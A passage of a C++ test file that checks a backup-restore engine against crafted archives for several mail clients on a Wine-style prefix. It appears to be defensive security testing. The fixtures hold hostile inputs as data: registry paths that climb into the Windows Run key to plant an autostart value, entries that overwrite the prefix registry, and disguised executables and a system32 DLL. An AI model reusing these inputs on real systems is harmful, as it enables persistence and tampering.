// Crafted backups of every client that name folders outside the Windows setup, reach out through
// links or carry program files, restored through the real engine on a prefix set up as Wine sets
// one up: "z:" is the whole host (here a victim folder) and the user's Documents folder is a link
// into the home folder.
#include <gtest/gtest.h>

#include <functional>
#include <map>
#include <optional>
#include <string>
#include <vector>

#include "engine/BackupContents.h"
#include "engine/Dispatch.h"
#include "engine/EngineState.h"
#include "engine/RestoreScope.h"
#include "engine/clients/MozillaRegistry.h"
#include "platform/containment.h"
#include "platform/prefix.h"
#include "platform/registry.h"
#include "tests/support/file_client_test.h"
#include "tests/support/oe_fixture.h"
#include "tests/support/raw_zip.h"

using namespace engine;
namespace fs = std::filesystem;

namespace {

// The one Windows path every case writes its crafted archive to and restores from; each case
// writes it anew before its restore.
const char* const kArchive = "C:\\Backups\\crafted.qvx";
// The log-on Run key, with no root in front. After each restore the helpers look below it for a
// value named "Evil", the name the crafted rules files try to write, in CurrentUser and, in run,
// in LocalMachine too.
const char* const kRun = "\\Software\\Microsoft\\Windows\\CurrentVersion\\Run";

// The prefix user's name as plat::prefixUserName reports it. profile, appData and the Documents
// link in prepare are all built on it, so they match the user the prefix was made for.
std::string user() {
    return plat::prefixUserName();
}
std::string profile() {
    return "C:\\users\\" + user();
}
// The Roaming folder of that profile, where the address-book and ClientMozilla cases expect their
// files, for example appData() + "\Mozilla\Profiles\p\abc.slt\prefs.js".
std::string appData() {
    return profile() + "\\AppData\\Roaming";
}

// Every folder ("<dir>") and file (its content) below `dir`, links listed as links.
std::map<std::string, std::string> snapshot(const fs::path& dir) {
    // Keys are paths relative to dir, so two snapshots of the same tree compare entry by entry; a
    // file counts as changed when its content differs.
    std::map<std::string, std::string> out;
    // Errors go into ec instead of throwing. A folder that cannot be opened ends the walk early
    // and yields what was gathered so far, or an empty map if dir itself is missing.
    std::error_code ec;
    // The iterator is built without follow_directory_symlink, so a link inside the victim is
    // listed once and not walked into. increment(ec) keeps an unreadable entry from throwing.
    for (auto it = fs::recursive_directory_iterator(dir, ec); !ec && it != fs::recursive_directory_iterator();
         it.increment(ec)) {
        const std::string rel = fs::relative(it->path(), dir).string();
        // is_symlink is tested before is_directory because is_directory follows a link: a link to
        // a folder would otherwise be recorded as "<dir>", and a change of its target would go
        // unseen.
        if (it->is_symlink())
            out[rel] = "<link " + fs::read_symlink(it->path()).string() + ">";
        else if (it->is_directory())
            out[rel] = "<dir>";
        else
            out[rel] = ktest::readHostFile(it->path());
    }
    return out;
}

// One restore of one crafted archive and what must hold after it. The aggregate initialisers in
// the tests list the fields in the order they are declared, so the order must not change.
struct Case {
    const char* what;
    TClientCode code;
    // Entry names as the archive stores them, separated by backslashes, each with its content;
    // they are passed unchanged to makeRawZip.
    ktest::RawZipFiles files;
    // Identity rows by name with their checked flag, turned into the engine's rows by ktest::rows;
    // a name listed twice gives two rows.
    std::vector<std::pair<std::string, bool>> ids;
    // Indexes of the client's item rows to check, in the form ktest::itemRows takes; an empty list
    // restores with no item row checked.
    std::initializer_list<int> items;
    bool fails;                        // the job reports the refused item
    std::vector<std::string> arrives;  // Windows paths that must hold a file afterwards
    std::vector<std::string> absent;   // Windows paths that must not exist afterwards
    // Compared as a prefix. With "home/Documents", any victim entry whose relative path starts
    // with that text may differ after the restore; with "" no entry of the victim may.
    std::string victimMayChange;       // a folder of the victim the registry names ("" none)
    // Runs on the fresh prefix after prepare and before the archive is written, to add the
    // registry values, drives or links a case depends on; when left empty it is skipped.
    std::function<void(ktest::FixturePrefix&)> setup = {};
};

// Each test restores through the real engine on a prefix built by prepare. env, victim and before
// are shared by all the helpers below and replaced on each prepare.
class HostileHost : public ::testing::Test {
protected:
    // env is dropped before the victim folder is removed, so the engine and the prefix whose Z:
    // names that folder are gone first.
    void TearDown() override {
        env.reset();
        if (!victim.empty())
            fs::remove_all(victim);
    }

    // A fresh prefix whose z: is the victim folder, whose Documents folder is a link to the
    // victim's home and that holds two links of its own: C:\Linked to the home folder and the
    // dangling C:\Dangling.
    void prepare() {
        // prepare starts from nothing each time. The previous engine and victim go first, so no
        // file, link or registry value of an earlier case is present for the next one.
        env.reset();
        if (!victim.empty())
            fs::remove_all(victim);
        // ASSERT_TRUE in a void method only leaves prepare; the test is still marked failed, and
        // the message names the library the engine needs.
        ASSERT_TRUE(ktest::restartEngine(env)) << "libsqx.so not built";
        // A new temporary folder on each prepare, so two cases never share a victim.
        victim = ktest::makeTempDir("victim");
        // Host files that a restore reaching outside would overwrite or sit beside; their contents
        // are recorded in before and compared afterwards.
        ktest::writeFilesBelow(
            victim, {{"home/.bashrc", "original"}, {"home/Documents/keep.txt", "mine"}, {"etc/passwd", "root"}});
        // With z: mapped to the victim, a Windows path such as Z:\home\.bashrc names
        // victim/home/.bashrc on the host.
        env->prefix.addDrive('z', victim);
        const fs::path c = env->prefix.dir() / "drive_c";
        const fs::path docs = c / "users" / user() / "Documents";
        // The prefix's own Documents folder is removed first, because create_directory_symlink
        // fails when docs already exists.
        fs::remove_all(docs);
        // Documents now leads into the victim, so files restored into the user's Documents really
        // land in victim/home/Documents. That is why the Documents cases allow "home/Documents" to
        // change.
        fs::create_directory_symlink(victim / "home/Documents", docs);
        // C:\Linked is a folder on C: that leads out of the prefix into the victim's home, so a
        // path through it has to be judged by where it leads, not by its drive letter.
        fs::create_directory_symlink(victim / "home", c / "Linked");
        // The target victim/home/newdir does not exist. Writing below C:\Dangling would create
        // newdir in the victim, and the snapshot comparison would show that new entry.
        fs::create_directory_symlink(victim / "home/newdir", c / "Dangling");
        // The folder kArchive lives in; makeRawZip writes to its host path, so the folder must
        // exist first.
        env->prefix.makeDir("C:\\Backups");
        // Taken last, after every file and link is in place, so only what the restore does shows
        // up as a difference.
        before = snapshot(victim);
    }

    // Nothing of the victim changed, but below `allowed` (a folder relative to the victim).
    void expectVictimUnchanged(const std::string& allowed) {
        // Compares a fresh snapshot with before, after dropping from both the entries below
        // allowed.
        std::map<std::string, std::string> now = snapshot(victim);
        // The lambda takes the map by value, so erasing entries leaves now and before untouched.
        auto outside = [&](std::map<std::string, std::string> m) {
            // rfind(allowed, 0) == 0 is a prefix test on the relative path. With allowed
            // "home/Documents", "home/Documents/Mail2/Inbox.dbx" is dropped, while "home/.bashrc"
            // stays and must keep its old content.
            if (!allowed.empty())
                std::erase_if(m, [&](const auto& kv) { return kv.first.rfind(allowed, 0) == 0; });
            return m;
        };
        // An entry present on one side only also makes the maps differ, so a file created outside
        // allowed is caught just as a changed file is.
        EXPECT_EQ(outside(now), outside(before));
    }

    // The steps a single Case runs through. Each call begins with prepare, so a failed case leaves
    // nothing behind for the next one.
    void run(const Case& c) {
        // Any failure reported while this scope lives names the case's what.
        SCOPED_TRACE(c.what);
        prepare();
        // setup runs before the archive is written, so a setup that adds drive P: or moves drive
        // C: is already in place when env->host resolves kArchive and when the restore runs.
        if (c.setup)
            c.setup(env->prefix);
        ktest::makeRawZip(env->host(kArchive), c.files);
        // Clears the engine's outcome flags and error text, so the checks below see only this
        // restore's result.
        ClearEngineOutcome();
        // runRestore returns true when the job reports a failure. ktest::rows and ktest::itemRows
        // turn the case's names and indexes into the engine's row arrays.
        const bool failed = ktest::runRestore(kArchive, c.code, ktest::rows(c.ids), ktest::itemRows(c.code, c.items));
        // The returned flag and the error text must agree: a case with fails set must leave some
        // text, and a case without it must leave none.
        EXPECT_EQ(failed, c.fails) << Engine().LastErrorText;
        EXPECT_EQ(Engine().LastErrorText.empty(), !c.fails) << Engine().LastErrorText;
        // These are Windows paths resolved by plat::fileExists through the prefix, so a path on Z:
        // checks the victim itself.
        for (const std::string& p : c.arrives)
            EXPECT_TRUE(plat::fileExists(p)) << p;
        // An absent path may be neither a file nor a folder, so a store folder that was created
        // but left empty also fails this check.
        for (const std::string& p : c.absent)
            EXPECT_FALSE(plat::fileExists(p) || plat::directoryExists(p)) << p;
        expectVictimUnchanged(c.victimMayChange);
        EXPECT_EQ(ktest::readHostFile(env->prefix.dir() / "user.reg").rfind("WINE REGISTRY", 0), 0u);
        EXPECT_EQ(ktest::readHostFile(env->prefix.dir() / "user.reg").find("emptied"), std::string::npos);
        // The crafted rules files try to create a value "Evil" below the Run key; it may exist in
        // neither hive.
        EXPECT_FALSE(ktest::regValueExists(plat::RegRoot::CurrentUser, kRun, "Evil"));
        EXPECT_FALSE(ktest::regValueExists(plat::RegRoot::LocalMachine, kRun, "Evil"));
    }

    // Restores the backups one after another on one fresh prefix (the same rows each time):
    // whatever the first one imports, nothing outside changes, and no string value below the
    // client's `keys` names a folder (`up` levels above the named file) that leads into the
    // victim but its Documents folder.
    struct Sequence {
        const char* what;
        TClientCode code;
        std::vector<ktest::RawZipFiles> backups;
        std::vector<std::pair<std::string, bool>> ids;
        std::vector<int> items;
        // The keys settingsLeadingOut scans after each restore, each with its root. An empty list
        // means only the victim and the Run value are checked.
        std::vector<std::pair<plat::RegRoot, std::string>> keys;
        // How many folder levels settingsLeadingOut climbs from a value before judging it. With 1
        // it judges the value's own folder; with 2 it judges the parent, as the ClientNetscape4
        // sequences use to reach the profile folder above mail\popstate.dat.
        int up = 1;
        std::function<void(ktest::FixturePrefix&)> setup = {};
    };
    // Unlike run, this calls prepare once. Every backup of the sequence is restored onto the same
    // prefix, so whatever the first restore imports is already in the registry when the next one
    // is judged.
    void runInTurn(const Sequence& q) {
        SCOPED_TRACE(q.what);
        prepare();
        if (q.setup)
            q.setup(env->prefix);
        for (size_t k = 0; k < q.backups.size(); ++k) {
            SCOPED_TRACE("restore " + std::to_string(k + 1));
            ktest::makeRawZip(env->host(kArchive), q.backups[k]);
            ClearEngineOutcome();
            // The item rows are made with none checked and then checked by index, because Sequence
            // keeps its indexes in a vector rather than an initializer_list. Each index must be a
            // valid row of the client.
            TSelectedArray items = ktest::itemRows(q.code, {});
            for (int i : q.items)
                items[static_cast<size_t>(i)].Checked = true;
            // Its result is not checked: a sequence is judged only by the victim, the keys and the
            // Run value.
            ktest::runRestore(kArchive, q.code, ktest::rows(q.ids), items);
            // Checked after each restore, not only the last, so the trace names the restore that
            // changed the victim.
            expectVictimUnchanged("home/Documents");
            for (const auto& [root, key] : q.keys)
                EXPECT_EQ(settingsLeadingOut(root, key, q.up), "") << key;
            EXPECT_FALSE(ktest::regValueExists(plat::RegRoot::CurrentUser, kRun, "Evil"));
        }
    }

    // The string values below `key` that name a drive path whose folder `up` levels above the
    // named file leads into the victim, but its Documents folder (one per line).
    std::string settingsLeadingOut(plat::RegRoot root, const std::string& key, int up) {
        std::string out;
        plat::Registry reg(root);
        // A key that does not exist yields "", which counts as nothing leading out.
        if (!reg.openKeyReadOnly(key))
            return out;
        for (const std::string& name : reg.valueNames()) {
            const std::string v = reg.readString(name).value_or("");
            // Only drive paths are judged here: text whose second character is ':' and that has at
            // least three characters. A UNC path, a relative path or a bare "Z:" is skipped.
            if (v.size() < 3 || v[1] != ':')
                continue;
            std::string folder = v;
            for (int i = 0; i < up && !folder.empty(); ++i) {
                const size_t slash = folder.find_last_of("\\/", folder.size() > 1 ? folder.size() - 2 : 0);
                // When no separator is left the folder becomes empty and the loop stops; the check
                // then falls back on the whole value.
                folder = slash == std::string::npos ? std::string() : folder.substr(0, slash + 1);
            }
            // A value that plat::followedWinPath cannot resolve to a host path is reported as
            // well, the same as one that leads into the victim.
            const std::optional<fs::path> f = plat::followedWinPath(folder.empty() ? v : folder);
            // Both sides are made canonical, with links resolved, so the comparison holds even
            // when the temporary folder lies below a link. Documents is excluded because prepare
            // links it into the victim on purpose.
            if (!f || (plat::liesWithin(*f, fs::canonical(victim)) &&
                       !plat::liesWithin(*f, fs::canonical(victim / "home/Documents"))))
                out += key + "\\" + name + "=" + v + "\n";
        }
        // Subkeys are searched the same way. Each reported line carries its full key, so one
        // string lists every offending value below the starting key.
        for (const std::string& sub : reg.keyNames())
            out += settingsLeadingOut(root, key + "\\" + sub, up);
        return out;
    }

    // The string values below `key` and its subkeys.
    std::vector<std::string> stringValuesBelow(plat::RegRoot root, const std::string& key) {
        // Gathers every string and binary value below key, including subkeys, for the checks on
        // file names and path forms.
        std::vector<std::string> out;
        plat::Registry reg(root);
        if (!reg.openKeyReadOnly(key))
            return out;
        for (const std::string& name : reg.valueNames())
            if (auto v = reg.readString(name)) {
                out.push_back(*v);
            } else if (auto b = reg.readBinary(name)) {
                // A path kept as bytes, ANSI or UTF-16: its text without the zero bytes.
                std::string text;
                // Dropping the zero bytes turns ASCII text stored as UTF-16 into plain text: the
                // bytes 'C',0,':',0 become "C:". 8-bit text passes through unchanged.
                for (uint8_t c : *b)
                    if (c != 0)
                        text += static_cast<char>(c);
                out.push_back(text);
            }
        // Values from the subkeys are appended after those of key itself.
        for (const std::string& sub : reg.keyNames())
            for (std::string& v : stringValuesBelow(root, key + "\\" + sub))
                out.push_back(std::move(v));
        return out;
    }
    // Kept in an optional so that prepare and TearDown can drop the engine and prefix and build
    // new ones.
    std::optional<ktest::EngineOnPrefix> env;
    fs::path victim;
    // The victim's snapshot from the end of prepare, the baseline for every expectVictimUnchanged.
    std::map<std::string, std::string> before;
};

// ---- Outlook Express ----

const char* const kGuid = "{6C0A2F4E-0000-4000-8000-000000000001}";

// A REGEDIT4 text with one section below the identity key of kGuid. key is appended to that path
// and values is written as given, so the caller supplies the value lines with their CRLF ends.
std::string oeReg(const std::string& key, const std::string& values) {
    return "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\identities\\" + std::string(kGuid) + key + "]\r\n" + values;
}

// A backup of the identity Mallory whose store folder is `store`, with `extra` entries.
ktest::RawZipFiles oeBackup(const std::string& store, const ktest::RawZipFiles& extra = {}) {
    // infobak.ini names the client and the identity Mallory with kGuid as its folder, and
    // others.ini gives the store folder under judgment. kGuid\Inbox.dbx is the file the cases look
    // for wherever the store ends up.
    ktest::RawZipFiles files = {
        {"infobak.ini",
         "[Backup]\r\nEmailClient=OutlookExpress\r\n[Identities]\r\nItem1=Mallory\r\n[Directory]\r\nItem1=" +
             std::string(kGuid) + "\r\n"},
        {"others.ini", "[Directory]\r\nItem1=" + store + "\r\n"},
        {"stationery.ini", "[Directory]\r\n"},
        {"Mallory\\identity.reg", oeReg("", "\"Username\"=\"Mallory\"\r\n")},
        {std::string(kGuid) + "\\Inbox.dbx", "mail"},
    };
    files.insert(files.end(), extra.begin(), extra.end());
    return files;
}

// Where Inbox.dbx is expected when the backup's store folder is refused: OExpress\<kGuid> below
// the user's profile.
std::string oeDefaultStore() {
    return profile() + "\\OExpress\\" + kGuid + "\\Inbox.dbx";
}

TEST_F(HostileHost, OutlookExpressFoldersFromTheBackup) {
    // A folder below the user's Documents. Through prepare's link its files land in
    // victim/home/Documents, which these cases allow to change.
    const std::string docs = profile() + "\\Documents\\Mail";
    // Where the address-book case expects the .wab file that its address.reg names on Z:.
    const std::string addressBook = appData() + "\\Microsoft\\Address Book\\evil.wab";
    // Each Case runs on a fresh prefix. A refused store shows as Inbox.dbx arriving at
    // oeDefaultStore, while the named folder gets no Inbox.dbx.
    const Case cases[] = {
        {"a store on Z:",
         ClientOutlookExpress,
         oeBackup("Z:\\home\\Evil"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {},
         ""},
        {"a store through a link of the prefix",
         ClientOutlookExpress,
         oeBackup("C:\\Linked\\Evil"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {"C:\\Linked\\Evil"},
         ""},
        {"a store through a dangling link",
         ClientOutlookExpress,
         oeBackup("C:\\Dangling\\Evil"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {},
         ""},
        {"a store through a link below the user's folder",
         ClientOutlookExpress,
         oeBackup(profile() + "\\Documents\\..\\..\\..\\Linked"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {},
         ""},
        // Wine links Documents into the home folder and names it a shell folder: it is allowed,
        // reached through C: or through Z: alike.
        {"a store in the user's Documents",
         ClientOutlookExpress,
         oeBackup(docs),
         {{"Mallory", true}},
         {1},
         false,
         {docs + "\\Inbox.dbx"},
         {},
         "home/Documents"},
        {"a store in the Documents folder reached through Z:",
         ClientOutlookExpress,
         oeBackup("Z:\\home\\Documents\\Mail2"),
         {{"Mallory", true}},
         {1},
         false,
         {"Z:\\home\\Documents\\Mail2\\Inbox.dbx"},
         {},
         "home/Documents"},
        // A shell folder itself holds the user's own files: a store the backup puts there goes
        // to the default folder, unless the identity's current store is that folder.
        {"a store that is the Documents folder itself",
         ClientOutlookExpress,
         oeBackup(profile() + "\\Documents", {{std::string(kGuid) + "\\keep.txt", "theirs"}}),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore(), profile() + "\\OExpress\\" + kGuid + "\\keep.txt"},
         {profile() + "\\Documents\\Inbox.dbx"},
         ""},
        {"the Documents folder itself reached through Z:",
         ClientOutlookExpress,
         oeBackup("Z:\\home\\Documents\\", {{std::string(kGuid) + "\\keep.txt", "theirs"}}),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {"Z:\\home\\Documents\\Inbox.dbx"},
         ""},
        {"a store that is the Desktop itself",
         ClientOutlookExpress,
         oeBackup(profile() + "\\Desktop"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {profile() + "\\Desktop\\Inbox.dbx"},
         ""},
        {"a store that is the user's profile folder",
         ClientOutlookExpress,
         oeBackup(profile()),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {profile() + "\\Inbox.dbx"},
         ""},
        {"a store that is the root of C:",
         ClientOutlookExpress,
         oeBackup("C:\\"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {"C:\\Inbox.dbx"},
         ""},
        {"a store in Documents itself that is the identity's current store",
         ClientOutlookExpress,
         oeBackup(profile() + "\\Documents"),
         {{"Mallory", true}},
         {1},
         false,
         {profile() + "\\Documents\\Inbox.dbx"},
         {},
         "home/Documents",
         [](ktest::FixturePrefix& p) {
             // Writes the identity into the user's hive with a Store Root naming Documents. This
             // is the one case where a backup's store in Documents itself is kept where it is
             // named.
             p.addUserReg(
                 ktest::hiveSection("identities\\" + std::string(kGuid), {ktest::hiveString("Username", "Mallory")}) +
                 ktest::hiveSection("identities\\" + std::string(kGuid) + "\\Software\\Microsoft\\Outlook Express\\5.0",
                                    {ktest::hiveString("Store Root", profile() + "\\Documents")}));
         }},
        {"a store on Z: while a shell folder names the host's root",
         ClientOutlookExpress,
         oeBackup("Z:\\home\\Evil"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {},
         "",
         [](ktest::FixturePrefix& p) {
             p.addUserReg(ktest::hiveSection("Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\Shell Folders",
                                             {ktest::hiveString("Odd", "Z:\\")}));
         }},
        {"a store in the prefix folder itself, over its registry",
         ClientOutlookExpress,
         oeBackup("P:\\", {{std::string(kGuid) + "\\user.reg", "WINE REGISTRY Version 2\n;; emptied\n"}}),
         {{"Mallory", true}},
         {1},
         true,
         {},
         {},
         "",
         [](ktest::FixturePrefix& p) { p.addDrive('p', p.dir()); }},
        {"a store among the prefix's drive links",
         ClientOutlookExpress,
         oeBackup("P:\\dosdevices"),
         {{"Mallory", true}},
         {1},
         false,
         {oeDefaultStore()},
         {"P:\\dosdevices\\Inbox.dbx"},
         "",
         [](ktest::FixturePrefix& p) { p.addDrive('p', p.dir()); }},
        {"program files in the store",
         ClientOutlookExpress,
         oeBackup(profile() + "\\OExpress\\" + kGuid, {{std::string(kGuid) + "\\autostart.desktop", "[Desktop Entry]"},
                                                       {std::string(kGuid) + "\\run.EXE", "MZ"}}),
         {{"Mallory", true}},
         {1},
         true,
         {oeDefaultStore()},
         {profile() + "\\OExpress\\" + kGuid + "\\autostart.desktop", profile() + "\\OExpress\\" + kGuid + "\\run.EXE"},
         ""},
        {"an address book file on Z:",
         ClientOutlookExpress,
         oeBackup("", {{"address.reg",
                        "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
                        "\"\"=\"Z:\\home\\evil.wab\"\r\n"},
                       {"Address Book\\evil.wab", "book"}}),
         {{"Mallory", true}},
         {4},
         false,
         {addressBook},
         {},
         ""},
        {"rules that climb to the log-on key",
         ClientOutlookExpress,
         oeBackup(
             "",
             {{"Mallory\\rules.reg",
               oeReg(
                   "\\Software\\Microsoft\\Outlook Express\\5.0\\Rules\\..\\..\\..\\..\\..\\..\\..\\Software\\Microsoft"
                   "\\Windows\\CurrentVersion\\Run",
                   "\"Evil\"=\"Z:\\home\\evil.sh\"\r\n")}}),
         {{"Mallory", true}},
         {3},
         true,
         {},
         {},
         ""},
    };
    // run prepares anew for each case, so the order of the array does not matter.
    for (const Case& c : cases)
        run(c);
}

// Besides the file arriving in the Address Book folder, the registry value that named it on Z:
// must now name the restored file.
TEST_F(HostileHost, OutlookExpressAddressBookFollowsTheRegistryToItsNewPlace) {
    // fails is false and arrives is empty: this case is judged by the registry check after it.
    run({"an address book file on Z:",
         ClientOutlookExpress,
         oeBackup("", {{"address.reg",
                        "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
                        "\"\"=\"Z:\\home\\evil.wab\"\r\n"},
                       {"Address Book\\evil.wab", "book"}}),
         {{"Mallory", true}},
         {4},
         false,
         {},
         {},
         ""});
    // The empty value name is the key's default value, the one the crafted address.reg set to
    // Z:\home\evil.wab.
    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser, "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name", ""),
              env->appData() + "\\Microsoft\\Address Book\\evil.wab");
}

// ---- Outlook, The Bat!, Opera 6, Netscape 4, Mozilla, Favorites ----

ktest::RawZipFiles outlookBackup(const std::string& storeFolder) {
    // infobak.ini lists the old user's Roaming and Local folders, others.ini gives Dir1 as the
    // store folder, and Others\Dir1\archive.pst is the store file. When the folder is refused, the
    // file goes to Local\Microsoft\Outlook.
    return {{"infobak.ini", "[Backup]\r\nEmailClient=Outlook\r\n[Identities]\r\nItem1=Default user\r\n[Directory]\r\n"
                            "Dir1=C:\\users\\old\\AppData\\Roaming\r\nDir2=C:\\users\\old\\AppData\\Local\r\n"},
            {"others.ini", "[Directory]\r\nDir1=" + storeFolder + "\r\n"},
            {"Others\\Dir1\\archive.pst", "store"}};
}

// The identity Eve with her folder; account.cfg is the file that shows where the user's folder
// came back.
ktest::RawZipFiles batBackup(const std::string& folder) {
    return {{"infobak.ini",
             "[Backup]\r\nEmailClient=TheBat\r\n[Identities]\r\nItem1=Eve\r\n[Directory]\r\nItem1=" + folder + "\r\n"},
            {"Eve\\account.cfg", "eve"}};
}

// Gives ClientTheBat the working folder C:\TheBat\, so a refused user folder comes back as
// C:\TheBat\Eve.
void batSetup(ktest::FixturePrefix& p) {
    p.addUserReg(
        ktest::hiveSection("Software\\RIT\\The Bat!", {ktest::hiveString("Working Directory", "C:\\TheBat\\")}));
}

// signatures.ini names both the signature folder and the file name. The stored signature starts
// with "MZ", so a case can give it a program file's name.
ktest::RawZipFiles operaBackup(const std::string& dir, const std::string& file) {
    return {{"infobak.ini", "[Backup]\r\nEmailClient=Opera\r\n[Identities]\r\nItem1=a\r\n"},
            {"a\\signatures.ini", "[Directory]\r\nDir=" + dir + "\r\n[Files]\r\nFile=" + file + "\r\n"},
            {"a\\Signatures\\" + file, "MZ signature"}};
}

// Names C:\Program Files\Opera\Opera.exe in the registry and writes that file and a system library
// with known text, so the cases can show that a restore replaced neither.
void operaSetup(ktest::FixturePrefix& p) {
    p.addUserReg(ktest::hiveSection("Software\\Opera Software",
                                    {ktest::hiveString("Last CommandLine", "C:\\Program Files\\Opera\\Opera.exe")}));
    p.writeFile("C:\\Program Files\\Opera\\Opera.exe", "the real program");
    p.writeFile("C:\\windows\\system32\\kernel32.dll", "the real library");
}

// directory.ini gives the profile folder as Dir and the local Users folder as Dir2; prefs.js is
// the file that shows where the profile came back.
ktest::RawZipFiles netscape4Backup(const std::string& profileFolder) {
    return {{"infobak.ini", "[Backup]\r\nEmailClient=Netscape4\r\n[Identities]\r\nItem1=u\r\n"},
            {"u\\directory.ini",
             "[Directory]\r\nDir=" + profileFolder + "\r\nDir2=C:\\Program Files\\Netscape\\Users\\\r\n"},
            {"u\\directorydat.ini", "[Directory]\r\n"},
            {"u\\prefs.js", "user_pref(\"mail\", 1);"}};
}

// Makes user u known to this setup through its pop server key. The ClientNetscape4 case that names
// a Z: profile passes without a failure only when this is present.
void netscape4User(ktest::FixturePrefix& p) {
    p.addUserReg(ktest::hiveSection(
        "Software\\Netscape\\Netscape Navigator\\biff\\users\\u\\servers\\pop",
        {ktest::hiveString("popstatePath", "C:\\Program Files\\Netscape\\Users\\u\\mail\\popstate.dat")}));
}

// Netscape's own registry (nsreg.dat) naming the profile folder of each user.
std::string netscapeRegistry(const std::vector<std::pair<std::string, std::string>>& users,
                             const std::string& where = "") {
    // Builds a root "/" with one "Users" key holding a key per user. setText puts each user's
    // folder under ProfileLocation, and WriteProfileRegistry turns the tree into the file's bytes.
    mozilla::RegNode root{"/", 1, {}, {}, {}};
    mozilla::RegNode list{"Users", 1, {}, {}, {}};
    for (const auto& [name, folder] : users) {
        mozilla::RegNode k{name, 1, {}, {}, {}};
        k.setText("ProfileLocation", folder);
        list.keys.push_back(std::move(k));
    }
    root.keys.push_back(std::move(list));
    // Where is written only when given; the nsreg.dat rows use it to put a host-form path on the
    // root.
    if (!where.empty())
        root.setText("Where", where);
    return mozilla::WriteProfileRegistry(root);
}

// Dir1 of infobak.ini is the profile folder under judgment. When it is refused, prefs.js is
// expected below appData's Mozilla\Profiles\p\abc.slt.
ktest::RawZipFiles mozillaBackup(const std::string& profileFolder) {
    return {{"infobak.ini", "[Backup]\r\nEmailClient=Netscape\r\n[Identities]\r\nItem1=p\r\n[Directory]\r\nDir1=" +
                                profileFolder + "\r\n"},
            {"p\\directory.ini", "[Directory]\r\n"},
            {"p\\prefs.js", "user_pref(\"mail\", 1);"}};
}

TEST_F(HostileHost, FoldersOfTheOtherClientsFromTheBackup) {
    // The Local folder, where a refused store folder's .pst file is expected.
    const std::string local = profile() + "\\AppData\\Local";
    // Ends with a backslash so that the cases can append "Mail\\..." or a file name directly.
    const std::string opera = "C:\\Program Files\\Opera\\";
    // Cases for each client with a folder on Z:, through C:\Linked or through C:\Dangling. A
    // refused folder shows as the data arriving in the client's default place.
    const Case cases[] = {
        {"an Outlook store folder on Z:",
         ClientOutlook,
         outlookBackup("Z:\\home\\Evil\\"),
         {{"Default user", true}},
         {},
         false,
         {local + "\\Microsoft\\Outlook\\archive.pst"},
         {},
         ""},
        {"an Outlook store folder through a link",
         ClientOutlook,
         outlookBackup("C:\\Linked\\"),
         {{"Default user", true}},
         {},
         false,
         {local + "\\Microsoft\\Outlook\\archive.pst"},
         {},
         ""},
        {"a The Bat! user folder on Z:",
         ClientTheBat,
         batBackup("Z:\\home\\Eve"),
         {{"Eve", true}},
         {0},
         false,
         {"C:\\TheBat\\Eve\\account.cfg"},
         {},
         "",
         batSetup},
        {"a The Bat! user folder through a dangling link",
         ClientTheBat,
         batBackup("C:\\Dangling\\Eve"),
         {{"Eve", true}},
         {0},
         false,
         {"C:\\TheBat\\Eve\\account.cfg"},
         {},
         "",
         batSetup},
        {"an Opera signature folder on Z:",
         ClientOpera6,
         operaBackup("Z:\\home\\", "a.sig"),
         {{"a", true}},
         {4},
         false,
         {opera + "Mail\\a\\a.sig"},
         {},
         "",
         operaSetup},
        {"an Opera signature that is a library in the system folder",
         ClientOpera6,
         operaBackup("C:\\windows\\system32\\", "evil.dll"),
         {{"a", true}},
         {4},
         true,
         {},
         {"C:\\windows\\system32\\evil.dll"},
         "",
         operaSetup},
        {"an Opera signature that replaces the program",
         ClientOpera6,
         operaBackup(opera, "Opera.exe"),
         {{"a", true}},
         {4},
         true,
         {},
         {opera + "Mail\\a\\Opera.exe"},
         "",
         operaSetup},
        {"a Netscape 4 profile on Z: without such a user here",
         ClientNetscape4,
         netscape4Backup("Z:\\home\\u\\"),
         {{"u", true}},
         {},
         true,
         {},
         {},
         ""},
        {"a Netscape 4 profile on Z: of a user here",
         ClientNetscape4,
         netscape4Backup("Z:\\home\\u\\"),
         {{"u", true}},
         {},
         false,
         {"C:\\Program Files\\Netscape\\Users\\u\\prefs.js"},
         {},
         "",
         netscape4User},
        {"a Netscape 4 user listed twice whose settings point at Z:",
         ClientNetscape4,
         [] {
             ktest::RawZipFiles f = netscape4Backup("Z:\\home\\u\\");
             f.push_back({"u\\identity.reg",
                          "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u"
                          "\\servers\\pop]\r\n\"popstatePath\"=\"Z:\\home\\u\\mail\\popstate.dat\"\r\n"});
             return f;
         }(),
         {{"u", true}, {"u", true}},
         {},
         false,
         {"C:\\Program Files\\Netscape\\Users\\u\\prefs.js"},
         {},
         "",
         netscape4User},
        {"a Mozilla profile on Z:",
         ClientMozilla,
         mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt"),
         {{"p", true}},
         {},
         false,
         {appData() + "\\Mozilla\\Profiles\\p\\abc.slt\\prefs.js"},
         {},
         ""},
        {"a Mozilla profile through a link",
         ClientMozilla,
         mozillaBackup("C:\\Linked\\Mozilla\\Profiles\\p\\abc.slt"),
         {{"p", true}},
         {},
         false,
         {appData() + "\\Mozilla\\Profiles\\p\\abc.slt\\prefs.js"},
         {},
         ""},
    };
    // Each case prepares its own prefix, so after the loop env holds the prefix of the last case.
    for (const Case& c : cases)
        run(c);
    // The real program stays as it was.
    run(cases[6]);
